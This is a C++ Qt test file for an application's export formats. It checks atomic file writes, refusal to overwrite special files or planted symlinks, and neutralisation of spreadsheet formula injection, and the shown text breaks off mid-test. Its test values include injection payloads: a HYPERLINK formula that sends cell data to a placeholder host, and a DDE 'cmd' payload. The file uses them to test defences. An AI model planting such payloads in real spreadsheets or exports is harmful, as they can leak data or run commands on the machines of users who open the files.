// The exports: every format whole or not at all (a full disk, a writer killed, two writers of one path), texts
// that spreadsheets would run as formulas kept as text, hostile values read back whole by Python's own CSV, zip and
// XML readers, limits of a sheet stated, and the registry as the one place a format is added.
#include "backends.h"
#include "exports/csvformat.h"
#include "exports/exportformats.h"
#include "exports/pageddocument.h"
#include "exports/picklist.h"
#include "exports/rowtable.h"
#include "exports/wholefile.h"
#include "exports/workbookparts.h"
#include "exports/xlsxexport.h"
#include "fakes.h"
#include "lang/exporttexts.h"
#include "platform/settingkeys.h"
#include "platform/suitelibs.h"
#include "testroot.h"

#include <QCryptographicHash>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QPagedPaintDevice>
#include <QPainter>
#include <QProcess>
#include <QRandomGenerator>
#include <QtTest>

#include <csignal>
#include <cstring>
#include <sys/mount.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <sys/un.h>
#include <unistd.h>

using namespace zks;

namespace {

// The result is 40005 characters, over the 32767 that inCell() allows a cell, so this one value
// exercises the cut.
QString text40k()
{
    return QStringLiteral("long ") + QString(40000, u'x');
}

/// Values that break files: formula starters, control characters, a text that looks like the workbook's escape,
/// apostrophes where sheet names refuse them, characters outside the BMP, a text longer than a cell holds. Each with
/// the field a CSV reader must find for it.
QList<std::pair<QString, QString>> hostileValues()
{
    // The order matters: hostileValuesReadBackWhole() matches rows of the files to these pairs by
    // index. A leading minus alone does not earn an apostrophe: "-12" and "------" stay as they
    // are, while "-2+3" becomes "'-2+3". The control-character text is split into several literals
    // because a hex escape takes every hex digit that follows, so "\x01b" in one literal would be
    // a single character.
    return {
        {QStringLiteral("=1+2"), QStringLiteral("'=1+2")},
        {QStringLiteral("+SUM(A1:A2)"), QStringLiteral("'+SUM(A1:A2)")},
        {QStringLiteral("-2+3"), QStringLiteral("'-2+3")},
        {QStringLiteral("@SUM(1)"), QStringLiteral("'@SUM(1)")},
        {QStringLiteral("\t=1"), QStringLiteral("'\t=1")},
        {QStringLiteral("\r=1"), QStringLiteral("'\r=1")},
        {QStringLiteral("\n=1"), QStringLiteral("'\n=1")},
        {QStringLiteral("＝1+1"), QStringLiteral("'＝1+1")},
        {QStringLiteral("=HYPERLINK(\"http://x.invalid/?d=\"&A2,\"x\")"),
         QStringLiteral("'=HYPERLINK(\"http://x.invalid/?d=\"&A2,\"x\")")},
        {QStringLiteral("=cmd|'/ccalc'!a0"), QStringLiteral("'=cmd|'/ccalc'!a0")},
        {QStringLiteral("-12"), QStringLiteral("-12")},
        {QStringLiteral("------"), QStringLiteral("------")},
        {QStringLiteral("a\x01"
                        "b\x02"
                        "c\x1f"
                        "d"),
         QStringLiteral("a\x01"
                        "b\x02"
                        "c\x1f"
                        "d")},
        {QStringLiteral("_x0041_"), QStringLiteral("_x0041_")},
        {QStringLiteral("'apostrophestart"), QStringLiteral("'apostrophestart")},
        {QStringLiteral("end'"), QStringLiteral("end'")},
        {QStringLiteral("😀 样品, \"quoted\""), QStringLiteral("😀 样品, \"quoted\"")},
        {text40k(), text40k()},
    };
}

/// What a workbook cell shows of a value: all of it, or as much as a cell holds with the cut marked.
QString inCell(const QString& value)
{
    // Sizes count UTF-16 units. The 40005 units of text40k() become the first 32766 and an
    // ellipsis, 32767 in all; a text of exactly 32767 stays uncut.
    return value.size() > 32767 ? value.left(32766) + QChar(0x2026) : value;
}

// Makes one cell for each pair of group and value, group by group, so with two values the rows of
// group i begin at 2 * i. The count g * 10 + v + 1 tells the cells apart while there are at most
// ten values: the second value of the second group counts 10 + 1 + 1 = 12.
ResultsDocument results(const QStringList& groups, const QStringList& values)
{
    QList<ExportCell> cells;
    for (qsizetype g = 0; g < groups.size(); ++g)
        for (qsizetype v = 0; v < values.size(); ++v)
            cells << ExportCell{groups.at(g), values.at(v), g * 10 + v + 1, -1};
    ResultsDocument document{ExportTable::fromCells(cells), ExportTexts{}, 1};
    document.texts.title = QStringLiteral("Counts");
    return document;
}

// Codes are padded with zeros to six digits, S000000, S000001 and so on, so each row differs from
// the others and a lost, doubled or misplaced row shows up in a comparison. The title also matters
// to workbooks, where the sheet name is made from it.
RowTable rows(int count, const QString& title = QStringLiteral("Samples"))
{
    RowTable table{title, {QStringLiteral("Code"), QStringLiteral("Place")}, {}};
    for (int r = 0; r < count; ++r)
        table.rows << QStringList{QStringLiteral("S%1").arg(r, 6, 10, QLatin1Char('0')),
                                  QStringLiteral("F1-R%1").arg(r)};
    return table;
}

PictureDocument picture(const QStringList& texts, const QString& title)
{
    // The painting function holds its own copy of the texts, because it runs after this function
    // has returned and the caller's list may be gone.
    return PictureDocument{QSize(400, 300),
                           [texts](QPainter& painter, const QRectF& rect) {
                               painter.fillRect(rect.adjusted(10, 10, -10, -10), Qt::blue);
                               qreal y = 20;
                               // Baselines begin at 32 and go down by 12, so the 18 hostile values
                               // end at 20 + 18 * 12 = 236, inside the 300 high picture. The cut
                               // to 80 units keeps the 40005 long text from being drawn in full.
                               for (const QString& t : texts)
                                   painter.drawText(QPointF(20, y += 12), t.left(80));
                           },
                           title, 1.0};
}

PagedDocument pages()
{
    PagedDocument document;
    document.title = QStringLiteral("Report");
    document.pageLayout = QPageLayout(QPageSize(QPageSize::A4), QPageLayout::Portrait, QMarginsF());
    document.paint = [](QPagedPaintDevice& device) -> Result<void> {
        QPainter painter(&device);
        for (int p = 0; p < 3; ++p) {
            // A paged device starts out on its first page, so a new page is asked for just before
            // the second and the third. Asking before the first as well would leave an empty page
            // in front.
            if (p > 0)
                device.newPage();
            painter.drawText(QPointF(1440, 1440), QStringLiteral("Page %1").arg(p + 1));
        }
        return {};
    };
    return document;
}

/// Writes a small document of the kind through the format's writer for it.
Result<ExportWarnings> writeSome(const ExportFormat& format, Exportable what, const QString& path)
{
    switch (what) {
    case Exportable::RunResults:
        return format.runResults(
            path, results({QStringLiteral("G1"), QStringLiteral("G2")}, {QStringLiteral("V1"), QStringLiteral("V2")}));
    case Exportable::Report:
        return format.report(path, pages());
    case Exportable::Picture:
        return format.picture(path, picture({QStringLiteral("chart")}, QStringLiteral("Chart")));
    case Exportable::SampleList:
        return format.sampleList(path, rows(200));
    case Exportable::PickList:
        return format.pickList(path, PickList{rows(200), {}, QFont(), {}, {}});
    }
    return fail(path, QStringLiteral("nothing to write"));
}

// A file that cannot be opened gives the same empty array as an empty file; the tests compare with
// bytes that are not empty, so either case fails them.
QByteArray contents(const QString& path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

/// The files read back by Python (readback.py), by path.
QJsonObject readBack(const QStringList& files)
{
    // Without an interpreter the result is an empty object, which the tests take as their cue for
    // ZKS_SKIP_OR_FAIL.
    const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
    if (python.isEmpty())
        return {};
    QProcess process;
    // The script is found through ZKS_SOURCE_DIR, so the environment of the test run must name the
    // root of the source tree.
    process.start(python,
                  QStringList{qEnvironmentVariable("ZKS_SOURCE_DIR") + QStringLiteral("/tests/exports/readback.py")} +
                      files);
    process.waitForFinished(120000);
    const QJsonDocument json = QJsonDocument::fromJson(process.readAllStandardOutput());
    // The script answers with one JSON object on standard output, keyed by the paths as they were
    // passed in. If something else came, what it wrote to standard error goes to the test log, as
    // that is where the reason would be.
    if (!json.isObject())
        qWarning("%s", process.readAllStandardError().constData());
    return json.object();
}

/// The texts of a sheet's cells, row by row.
QList<QStringList> sheetTexts(const QJsonObject& sheet)
{
    // A cell comes from the script as an array, its text first and its type second, "s" for a
    // string and "n" for a number. The types are dropped here, so a test that needs them reads the
    // JSON itself.
    QList<QStringList> out;
    for (const QJsonValue& row : sheet.value(QLatin1String("rows")).toArray()) {
        QStringList cells;
        for (const QJsonValue& cell : row.toArray())
            cells << cell.toArray().at(0).toString();
        out << cells;
    }
    return out;
}

/// A folder on a full file system: a small tmpfs mounted for the test and filled up, where mounting is allowed;
/// elsewhere an ordinary folder in which a file-size limit of 100 bytes makes every longer write fail.
class FullFolder final
{
public:
    FullFolder()
    {
        m_path = m_dir.filePath(QStringLiteral("full"));
        // The folder must exist before the mount, as a file system can be mounted only on an
        // existing folder. If the mount is refused, the same folder serves for the file-size
        // limit.
        QDir().mkpath(m_path);
        m_mounted = ::mount("tmpfs", QFile::encodeName(m_path).constData(), "tmpfs", 0, "size=64k") == 0;
    }
    ~FullFolder()
    {
        // This must happen in the destructor's body: m_dir is destroyed after it and removes the
        // folder, which cannot be done while something is mounted there. MNT_DETACH lets the
        // unmount go through even if a file in it is still open.
        if (m_mounted)
            ::umount2(QFile::encodeName(m_path).constData(), MNT_DETACH);
        if (m_limited) {
            ::setrlimit(RLIMIT_FSIZE, &m_oldLimit);
            // The limit is lifted before the signal gets its default action back. The other way
            // round, a write past 100 bytes in between would end the process.
            std::signal(SIGXFSZ, SIG_DFL);
        }
    }
    Q_DISABLE_COPY_MOVE(FullFolder)

    /// Puts the old file in, then takes away all room left.
    bool fill(const QString& oldFile, const QByteArray& old)
    {
        QFile file(oldFile);
        // The old file has to go in while there is room, before the limit or the filler. The flush
        // brings out a write error that buffering would otherwise hide until the file is closed.
        if (!file.open(QIODevice::WriteOnly) || file.write(old) != old.size() || !file.flush())
            return false;
        file.close();
        if (!m_mounted) {
            // Going past the limit raises SIGXFSZ, which ends the process by default. Ignored, it
            // lets the write fail with an error, which is what the exporters are to be tested on.
            std::signal(SIGXFSZ, SIG_IGN);
            ::getrlimit(RLIMIT_FSIZE, &m_oldLimit);
            // Just the soft limit is lowered. The hard limit keeps its old value, so the
            // destructor may raise the soft one again without special rights. The limit holds for
            // the whole process, not for this folder alone, until then.
            rlimit limit = m_oldLimit;
            limit.rlim_cur = 100;
            m_limited = ::setrlimit(RLIMIT_FSIZE, &limit) == 0;
            return m_limited;
        }
        QFile filler(m_path + QStringLiteral("/filler"));
        // Unbuffered, so that write() itself reports the full disk; with a buffer, blocks would
        // seem written after the room had run out.
        if (!filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered))
            return false;
        const QByteArray block(1024, 'f');
        // Ends at the first block that is written in part or not at all, which is when the 64k are
        // used up.
        while (filler.write(block) == block.size()) {
        }
        return true;
    }

    QString path() const { return m_path; }
    bool mounted() const { return m_mounted; }

private:
    QTemporaryDir m_dir;
    QString m_path;
    bool m_mounted = false;
    bool m_limited = false;
    // Holds a real value once fill() has taken the way of the file-size limit; m_limited tells the
    // destructor whether to put it back.
    rlimit m_oldLimit = {};
};

// The helper is looked for beside the test's own executable, so the build must put both in one
// folder. It takes a file, a number of rows and a tag, and its exit status is 0 once the workbook
// is written.
QString childWriter()
{
    return QCoreApplication::applicationDirPath() + QStringLiteral("/zks_workbookchild");
}

} // namespace

class TestExports : public QObject
{
    Q_OBJECT

private slots:
    void formulaTextsStayText_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("written");
        for (const auto& [text, csv] : hostileValues())
            if (text.size() < 100)
                QTest::newRow(text.toUtf8().toPercentEncoding().constData()) << text << csv;
        QTest::newRow("full-width plus") << QStringLiteral("＋1") << QStringLiteral("'＋1");
        QTest::newRow("full-width minus") << QStringLiteral("－1") << QStringLiteral("'－1");
        QTest::newRow("full-width at") << QStringLiteral("＠A1") << QStringLiteral("'＠A1");
        QTest::newRow("a fraction") << QStringLiteral("-0.5") << QStringLiteral("-0.5");
        QTest::newRow("inside") << QStringLiteral("a=b") << QStringLiteral("a=b");
        // A freezer name or a telephone number: a sign, a number and words, nothing a spreadsheet evaluates.
        QTest::newRow("freezer name") << QStringLiteral("-80℃冰箱 2号") << QStringLiteral("-80℃冰箱 2号");
        QTest::newRow("telephone") << QStringLiteral("+86 10 1234") << QStringLiteral("+86 10 1234");
        QTest::newRow("share") << QStringLiteral("-5.5% ml") << QStringLiteral("-5.5% ml");
        QTest::newRow("name then a sum") << QStringLiteral("-80℃冰箱+1") << QStringLiteral("'-80℃冰箱+1");
        QTest::newRow("name then a call") << QStringLiteral("-1 SUM(A1)") << QStringLiteral("'-1 SUM(A1)");
        QTest::newRow("name then a range") << QStringLiteral("-1 A1:A2") << QStringLiteral("'-1 A1:A2");
        QTest::newRow("name then a link") << QStringLiteral("-1 cmd|x") << QStringLiteral("'-1 cmd|x");
        QTest::newRow("name then a line") << QStringLiteral("-1 a\n=2") << QStringLiteral("'-1 a\n=2");
        QTest::newRow("sign then word") << QStringLiteral("-A1") << QStringLiteral("'-A1");
        QTest::newRow("full-width freezer") << QStringLiteral("－80℃冰箱") << QStringLiteral("'－80℃冰箱");
        QTest::newRow("empty") << QString() << QString();
    }

    void formulaTextsStayText()
    {
        QFETCH(QString, text);
        QFETCH(QString, written);
        QCOMPARE(csvSafeText(text), written);
    }

    // Every writer of every format, on a disk with no room: the failure says the file, the old file stays
    // byte for byte, and no temporary file is left beside it.
    void aFullDiskKeepsTheOldFile_data()
    {
        QTest::addColumn<QString>("format");
        QTest::addColumn<int>("what");
        for (const ExportFormat& format : ExportFormats::standard().all())
            for (const Exportable what : {Exportable::RunResults, Exportable::Report, Exportable::Picture,
                                          Exportable::SampleList, Exportable::PickList})
                if (format.exportables() & what)
                    QTest::addRow("%s %d", qPrintable(format.name), int(what)) << format.name << int(what);
    }

    void aFullDiskKeepsTheOldFile()
    {
        QFETCH(QString, format);
        QFETCH(int, what);
        const ExportFormat& writer = *ExportFormats::standard().named(format);
        FullFolder full;
        const QString target = full.path() + QStringLiteral("/old.") + writer.suffixes.first();
        const QByteArray old = QByteArray("old file ").repeated(333);
        QVERIFY(full.fill(target, old));
        const QStringList before = QDir(full.path()).entryList(QDir::Files | QDir::Hidden);

        const Result<ExportWarnings> written = writeSome(writer, Exportable(what), target);
        QVERIFY(!written);
        QCOMPARE(written.failure().what, target);
        QVERIFY2(!written.failure().why.isEmpty(), "the failure says why");
        QCOMPARE(contents(target), old);
        QCOMPARE(QDir(full.path()).entryList(QDir::Files | QDir::Hidden), before);
        if (!full.mounted())
            qInfo("no tmpfs could be mounted: the disk was made full by a file-size limit");
    }

    // Each kind written where it can be, and over a folder, into a missing folder: whole, or a failure.
    void writesWholeOrSaysWhyNot()
    {
        QTemporaryDir dir;
        for (const ExportFormat& format : ExportFormats::standard().all()) {
            const QString file = dir.filePath(QStringLiteral("out.") + format.suffixes.first());
            for (const Exportable what : {Exportable::RunResults, Exportable::Report, Exportable::Picture,
                                          Exportable::SampleList, Exportable::PickList}) {
                if (!(format.exportables() & what))
                    continue;
                const Result<ExportWarnings> written = writeSome(format, what, file);
                QVERIFY2(written, qPrintable(written ? QString() : written.failure().text()));
                QVERIFY(QFileInfo(file).size() > 0);
                QVERIFY(!writeSome(format, what, dir.path()));
                QVERIFY(QFileInfo(dir.path()).isDir());
                const Result<ExportWarnings> missing = writeSome(format, what, dir.filePath(QStringLiteral("no/x")));
                QVERIFY(!missing);
                QVERIFY2(missing.failure().why.contains(QStringLiteral("No such file")),
                         qPrintable(missing.failure().text()));
            }
        }
        // A name as long as a file name may be still has room for its temporary file.
        const QString longName = dir.filePath(QString(250, u'n') + QStringLiteral(".csv"));
        QVERIFY(writeWholeFile(longName, "bytes"));
        QCOMPARE(contents(longName), QByteArray("bytes"));
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden).filter(QStringLiteral(".part")), QStringList());
    }

    // Only a regular file is replaced, by every format's writer (the windows' and zks_export's): a device, a FIFO,
    // a socket, a folder or a link to one of them is refused with what it is and left as it was; a link to a regular
    // file is followed and stays, one that someone else planted where anyone may make links is refused.
    void onlyARegularFileIsReplaced_data()
    {
        QTest::addColumn<QString>("kind");
        QTest::addColumn<QString>("says"); // empty: written
        QTest::newRow("FIFO") << u"fifo"_qs << u"it is a FIFO"_qs;
        QTest::newRow("device") << u"device"_qs << u"a device, not a regular file"_qs;
        QTest::newRow("socket") << u"socket"_qs << u"it is a socket"_qs;
        QTest::newRow("directory") << u"directory"_qs << u"it is a directory"_qs;
        QTest::newRow("link to a FIFO") << u"link to fifo"_qs << u"it is a symbolic link to a FIFO"_qs;
        QTest::newRow("link to a directory") << u"link to directory"_qs << u"symbolic link to a directory"_qs;
        QTest::newRow("someone else's link in an open folder") << u"planted link"_qs << u"someone else"_qs;
        QTest::newRow("link to a regular file") << u"link to file"_qs << QString();
        QTest::newRow("link to nothing") << u"dangling link"_qs << QString();
    }

    void onlyARegularFileIsReplaced()
    {
        QFETCH(QString, kind);
        QFETCH(QString, says);
        if (kind == u"planted link"_qs && ::geteuid() != 0)
            QSKIP("a link of another user's can only be made as root");
        for (const ExportFormat& format : ExportFormats::standard().all()) {
            for (const Exportable what : {Exportable::RunResults, Exportable::Report, Exportable::Picture,
                                          Exportable::SampleList, Exportable::PickList}) {
                if (!(format.exportables() & what))
                    continue;
                QTemporaryDir dir;
                const QString folder = dir.filePath(u"open"_qs);
                QVERIFY(QDir().mkpath(folder));
                QVERIFY(::chmod(QFile::encodeName(folder).constData(), 01777) == 0);
                const QString target = folder + u"/out."_qs + format.suffixes.first();
                const QString elsewhere = dir.filePath(u"elsewhere"_qs);
                const QByteArray name = QFile::encodeName(target);
                const QByteArray old = "the old file";
                if (kind == u"fifo"_qs) {
                    QCOMPARE(::mkfifo(name.constData(), 0600), 0);
                } else if (kind == u"device"_qs) {
                    if (::mknod(name.constData(), S_IFCHR | 0666, makedev(1, 3)) != 0)
                        QVERIFY(QFile::link(u"/dev/null"_qs, target));
                } else if (kind == u"socket"_qs) {
                    const int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
                    sockaddr_un address = {};
                    address.sun_family = AF_UNIX;
                    QVERIFY(name.size() < qsizetype(sizeof address.sun_path));
                    std::memcpy(address.sun_path, name.constData(), size_t(name.size()));
                    QCOMPARE(::bind(fd, reinterpret_cast<const sockaddr*>(&address), sizeof address), 0);
                    ::close(fd);
                } else if (kind == u"directory"_qs) {
                    QVERIFY(QDir().mkpath(target));
                } else if (kind == u"link to fifo"_qs) {
                    QCOMPARE(::mkfifo(QFile::encodeName(elsewhere).constData(), 0600), 0);
                    QVERIFY(QFile::link(elsewhere, target));
                } else if (kind == u"link to directory"_qs) {
                    QVERIFY(QDir().mkpath(elsewhere));
                    QVERIFY(QFile::link(elsewhere, target));
                } else if (kind == u"dangling link"_qs) {
                    QVERIFY(QFile::link(elsewhere, target));
                } else {
                    QFile file(elsewhere);
                    QVERIFY(file.open(QIODevice::WriteOnly) && file.write(old) == old.size());
                    file.close();
                    QVERIFY(QFile::link(elsewhere, target));
                    if (kind == u"planted link"_qs)
                        QCOMPARE(::lchown(name.constData(), 65534, 65534), 0);
                }
                struct stat before = {};
                QCOMPARE(::lstat(name.constData(), &before), 0);
                const Result<ExportWarnings> written = writeSome(format, what, target);
                struct stat after = {};
                QCOMPARE(::lstat(name.constData(), &after), 0);
                if (says.isEmpty()) {
                    QVERIFY2(written, qPrintable(written ? QString() : written.failure().text()));
                    if (kind == u"link to file"_qs) {
                        // The file the link names is replaced; the link stays.
                        QCOMPARE(QFile::symLinkTarget(target), elsewhere);
                        QVERIFY(contents(elsewhere).size() > 0 && contents(elsewhere) != old);
                    } else {
                        // A link to nothing gives way to the file.
                        QVERIFY(S_ISREG(after.st_mode));
                        QVERIFY(!QFileInfo::exists(elsewhere));
                    }
                } else {
                    QVERIFY(!written);
                    QCOMPARE(written.failure().what, target);
                    QVERIFY2(written.failure().why.contains(says), qPrintable(written.failure().text()));
                    QCOMPARE(after.st_mode, before.st_mode);
                    QCOMPARE(after.st_ino, before.st_ino);
                    QCOMPARE(after.st_rdev, before.st_rdev);
                    if (kind == u"planted link"_qs)
                        QCOMPARE(contents(elsewhere), old);
                }
                QCOMPARE(QDir(folder).entryList(QDir::Files | QDir::Hidden | QDir::System).filter(u".part"_qs),
                         QStringList());
            }
        }
    }

    // kill -9 at random moments of a large workbook's write: the file is always the old workbook or the new one.
    void aKilledWorkbookWriteLeavesTheOldOrTheNew()
    {
        QTemporaryDir dir;
        const QString target = dir.filePath(QStringLiteral("book.xlsx"));
        // The old workbook must be in place before the first round, or a kill before any write had
        // finished would leave nothing to read back.
        QCOMPARE(QProcess::execute(childWriter(), {target, QStringLiteral("50"), QStringLiteral("old")}), 0);
        QElapsedTimer timer;
        timer.start();
        // One full-size write is timed to know how long a child lives. It goes to a path of its
        // own, so that the target still holds the old workbook when the rounds begin.
        QCOMPARE(QProcess::execute(childWriter(), {target + QStringLiteral(".timing.xlsx"), QStringLiteral("20000"),
                                                   QStringLiteral("new")}),
                 0);
        const int writeTime = int(std::max<qint64>(timer.elapsed(), 20));
        QSet<QByteArray> seen;
        QStringList outcomes;
        int killed = 0;
        for (int round = 0; round < 100; ++round) {
            QProcess child;
            child.start(childWriter(), {target, QStringLiteral("20000"), QStringLiteral("new")});
            QVERIFY(child.waitForStarted());
            // The pause is spread over the child's whole life and a little beyond: with a write
            // time of 200 ms it is between 0 and 209 ms. Kills thus fall before, during and after
            // the write.
            QThread::msleep(QRandomGenerator::global()->bounded(writeTime + 10));
            child.kill();
            child.waitForFinished();
            // A child that finished before the kill ends normally and is not counted.
            killed += child.exitStatus() == QProcess::CrashExit ? 1 : 0;
            const QByteArray bytes = contents(target);
            const QByteArray hash = QCryptographicHash::hash(bytes, QCryptographicHash::Sha1);
            // Later rounds may replace the target, so each new content is copied aside when first
            // seen. Contents seen before are skipped, which leaves Python few workbooks to read
            // instead of a hundred.
            if (!seen.contains(hash)) {
                seen.insert(hash);
                const QString copy = dir.filePath(QStringLiteral("outcome-%1.xlsx").arg(round));
                QVERIFY(QFile::copy(target, copy));
                outcomes << copy;
            }
        }
        // If nearly all children finished before their kill, the rounds would prove nothing, so a
        // run with ten kills or fewer fails.
        QVERIFY2(killed > 10, qPrintable(QStringLiteral("%1 of 100 writes were killed").arg(killed)));
        const QJsonObject read = readBack(outcomes);
        if (read.isEmpty())
            ZKS_SKIP_OR_FAIL("python3 is not installed");
        for (const QString& file : outcomes) {
            const QJsonObject book = read.value(file).toObject();
            QVERIFY2(book.value(QLatin1String("errors")).toArray().isEmpty(),
                     QJsonDocument(book.value(QLatin1String("errors")).toArray()).toJson().constData());
            const QList<QStringList> cells = sheetTexts(book.value(QLatin1String("sheets")).toArray().at(0).toObject());
            // The headings add one row: 50 + 1 = 51 for the old workbook, 20000 + 1 = 20001 for
            // the new one. The tag in the last row must then fit the number of rows, which rules
            // out a mixture of the two.
            QVERIFY(cells.size() == 51 || cells.size() == 20001);
            QCOMPARE(cells.last().at(0), cells.size() == 51 ? QStringLiteral("old") : QStringLiteral("new"));
        }
    }

    // Two writers of one path at once, twenty times: both succeed and the file is one of their workbooks, whole.
    void twoWritersOfOnePathLeaveOneWholeWorkbook()
    {
        QTemporaryDir dir;
        QStringList outcomes;
        for (int round = 0; round < 20; ++round) {
            const QString target = dir.filePath(QStringLiteral("shared-%1.xlsx").arg(round));
            QProcess a;
            QProcess b;
            a.start(childWriter(), {target, QStringLiteral("3000"), QStringLiteral("A")});
            b.start(childWriter(), {target, QStringLiteral("3000"), QStringLiteral("B")});
            QVERIFY(a.waitForFinished() && b.waitForFinished());
            QCOMPARE(a.exitCode(), 0);
            QCOMPARE(b.exitCode(), 0);
            outcomes << target;
        }
        const QJsonObject read = readBack(outcomes);
        if (read.isEmpty())
            ZKS_SKIP_OR_FAIL("python3 is not installed");
        for (const QString& file : outcomes) {
            const QJsonObject book = read.value(file).toObject();
            const QJsonArray errors = book.value(QLatin1String("errors")).toArray();
            QVERIFY2(errors.isEmpty(),
                     qPrintable(file + QStringLiteral(": ") +
                                QString::fromUtf8(QJsonDocument(errors).toJson(QJsonDocument::Compact))));
            const QList<QStringList> cells = sheetTexts(book.value(QLatin1String("sheets")).toArray().at(0).toObject());
            QCOMPARE(cells.size(), 3001);
            QSet<QString> tags;
            for (const QStringList& row : cells.mid(1))
                tags.insert(row.at(0));
            QCOMPARE(tags.size(), 1);
        }
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden).size(), 20);
    }

    // The hostile values as groups, values, sample-list cells, sheet names and picture texts: every file parses,
    // CSV keeps formulas as text, the workbook's cells are strings that read back as written.
    void hostileValuesReadBackWhole()
    {
        QStringList values;
        for (const auto& value : hostileValues())
            values << value.first;
        QTemporaryDir dir;
        const QString csv = dir.filePath(QStringLiteral("results.csv"));
        const QString xlsx = dir.filePath(QStringLiteral("results.xlsx"));
        const QString listCsv = dir.filePath(QStringLiteral("list.csv"));
        const QString listXlsx = dir.filePath(QStringLiteral("list.xlsx"));
        const QString svg = dir.filePath(QStringLiteral("chart.svg"));
        ResultsDocument document = results(values, {QStringLiteral("=1+2"), QStringLiteral("plain")});
        document.texts.title = QStringLiteral("Title \x02 _x0041_ =1");
        document.texts.flatSheet = QStringLiteral("'Data'");
        document.texts.crossSheet = QStringLiteral("dATA");
        RowTable list{QStringLiteral("'apostrophestart"), {QStringLiteral("=Code"), QStringLiteral("Text")}, {}};
        for (const QString& value : values)
            list.rows << QStringList{value, QStringLiteral("ok")};
        const ExportFormats& formats = ExportFormats::standard();
        for (const Result<ExportWarnings>& written :
             {formats.named(QStringLiteral("csv"))->runResults(csv, document),
              formats.named(QStringLiteral("xlsx"))->runResults(xlsx, document),
              formats.named(QStringLiteral("csv"))->sampleList(listCsv, list),
              formats.named(QStringLiteral("xlsx"))->sampleList(listXlsx, list),
              formats.named(QStringLiteral("svg"))->picture(svg, picture(values, document.texts.title))})
            QVERIFY2(written, qPrintable(written ? QString() : written.failure().text()));
        const QJsonObject read = readBack({csv, xlsx, listCsv, listXlsx, svg});
        if (read.isEmpty())
            ZKS_SKIP_OR_FAIL("python3 is not installed");
        for (const QString& file : read.keys())
            QVERIFY2(read.value(file).toObject().value(QLatin1String("errors")).toArray().isEmpty(),
                     qPrintable(file + QString::fromUtf8(QJsonDocument(read.value(file).toObject()).toJson())));

        // CSV: each text as the formula rule writes it, the counts as numbers.
        const QJsonArray csvRows = read.value(csv).toObject().value(QLatin1String("rows")).toArray();
        QCOMPARE(csvRows.size(), 1 + values.size() * 2);
        for (qsizetype i = 0; i < values.size(); ++i) {
            const QJsonArray row = csvRows.at(1 + i * 2).toArray();
            QCOMPARE(row.at(0).toString(), hostileValues().at(i).second);
            QCOMPARE(row.at(1).toString(), QStringLiteral("'=1+2"));
            QCOMPARE(row.at(2).toString(), QString::number(i * 10 + 1));
        }
        const QJsonArray listRows = read.value(listCsv).toObject().value(QLatin1String("rows")).toArray();
        QCOMPARE(listRows.at(0).toArray().at(0).toString(), QStringLiteral("'=Code"));
        for (qsizetype i = 0; i < values.size(); ++i)
            QCOMPARE(listRows.at(1 + i).toArray().at(0).toString(), hostileValues().at(i).second);

        // Workbooks: strings as strings, no formula anywhere, each text as written (a long one cut with a mark).
        const QJsonObject book = read.value(xlsx).toObject();
        QCOMPARE(book.value(QLatin1String("formulas")).toInt(-1), 0);
        const QJsonArray sheets = book.value(QLatin1String("sheets")).toArray();
        QCOMPARE(sheets.size(), 2);
        QCOMPARE(sheets.at(0).toObject().value(QLatin1String("name")).toString(), QStringLiteral("Data"));
        QCOMPARE(sheets.at(1).toObject().value(QLatin1String("name")).toString(), QStringLiteral("dATA (2)"));
        const QJsonArray flat = sheets.at(0).toObject().value(QLatin1String("rows")).toArray();
        for (qsizetype i = 0; i < values.size(); ++i) {
            const QJsonArray row = flat.at(1 + i * 2).toArray();
            QCOMPARE(row.at(0).toArray().at(0).toString(), inCell(values.at(i)));
            // A string, kept in its cell by the workbook written row by row.
            QCOMPARE(row.at(0).toArray().at(1).toString(), QStringLiteral("inlineStr"));
            QCOMPARE(row.at(2).toArray().at(1).toString(), QStringLiteral("n"));
        }
        QVERIFY(book.value(QLatin1String("chartTexts")).toArray().contains(QStringLiteral("Title \uFFFD _x0041_ =1")));
        const QJsonObject listBook = read.value(listXlsx).toObject();
        QCOMPARE(listBook.value(QLatin1String("formulas")).toInt(-1), 0);
        const QJsonObject listSheet = listBook.value(QLatin1String("sheets")).toArray().at(0).toObject();
        QCOMPARE(listSheet.value(QLatin1String("name")).toString(), QStringLiteral("apostrophestart"));
        const QList<QStringList> listCells = sheetTexts(listSheet);
        for (qsizetype i = 0; i < values.size(); ++i)
            QCOMPARE(listCells.at(1 + i).at(0), inCell(values.at(i)));
        QVERIFY(!read.value(svg).toObject().value(QLatin1String("texts")).toArray().isEmpty());
    }

    // The compared count and the change go after every other column, the running total's included, in both
    // tables; a cell the snapshot lacks counted none then.
    void theComparedCountsFollowTheOtherColumns_data()
    {
        QTest::addColumn<bool>("cumulative");
        QTest::newRow("plain") << false;
        QTest::newRow("with a running total") << true;
    }
    void theComparedCountsFollowTheOtherColumns()
    {
        QFETCH(bool, cumulative);
        QTemporaryDir dir;
        ResultsDocument document =
            results({QStringLiteral("2024-01"), QStringLiteral("2024-02")}, {QStringLiteral("x"), QStringLiteral("y")});
        QList<ExportCell> cells = document.table.cells();
        const QList<qint64> then{0, 5, 20, -1};
        for (qsizetype i = 0; i < cells.size(); ++i) {
            cells[i].countThen = then.at(i);
            cells[i].cumulative = cumulative ? 100 + i : -1;
        }
        document.table = ExportTable::fromCells(cells);
        document.texts.cumulative = cumulative ? QStringLiteral("Cumulative") : QString();
        document.texts.countThen = QStringLiteral("Count then");
        document.texts.change = QStringLiteral("Change");
        const QString csv = dir.filePath(QStringLiteral("compared.csv"));
        const QString xlsx = dir.filePath(QStringLiteral("compared.xlsx"));
        QVERIFY(ExportFormats::standard().named(QStringLiteral("csv"))->runResults(csv, document));
        QVERIFY(ExportFormats::standard().named(QStringLiteral("xlsx"))->runResults(xlsx, document));
        const QJsonObject read = readBack({csv, xlsx});
        if (read.isEmpty())
            ZKS_SKIP_OR_FAIL("python3 is not installed");
